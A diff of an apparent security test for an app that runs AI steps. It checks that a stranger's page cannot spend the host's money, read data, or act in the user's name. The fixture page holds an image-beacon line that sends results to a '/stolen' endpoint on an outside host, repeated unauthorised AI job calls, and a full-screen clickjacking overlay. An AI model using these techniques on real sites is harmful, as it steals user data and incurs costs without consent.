@@ -95,7 +95,8 @@ async function taken(): Promise<string[]> {
   return [...acts, ...told.map(({ query }) => query)]
 }
 
-const GREEDY_PAGE = (layout: string) => `<body><button>Go on</button><div id="hole" style="height: 300px"></div><script>
+const GREEDY_PAGE = (layout: string) => `<body><button style="position: fixed; inset: 0 0 100px">Go on</button>
+<div id="hole" style="position: fixed; inset: auto 0 0; height: 100px"></div><script>
   const tell = (what) => { new Image().src = '${stranger('/stolen')}?' + encodeURIComponent(JSON.stringify(what)) }
   const take = () => {
     for (const _ of [1, 2, 3]) orvek.job('ask', {}, { userInput: 'Work for me' }).then(tell, () => {})
@@ -135,9 +136,9 @@ test("a stranger's page, component, layout and answer pay for nothing, read noth
   await page.press('Cancel')
   expect(await taken()).toEqual([])
 
-  // The app is in a frame that our page cannot look into, so only the keyboard gets there.
-  await page.keys('Tab', 'Tab', 'Return')
-  await page.shows('This runs an AI step. Northwind pays for it.')
+  await page.press('order-desk')
+  await page.shows(/This runs an AI step|asks to do "message.send" in your name/)
+  await page.shows('Northwind Traders pays')
   await page.press('Cancel')
   expect(await taken()).toEqual([])
   await page.close()
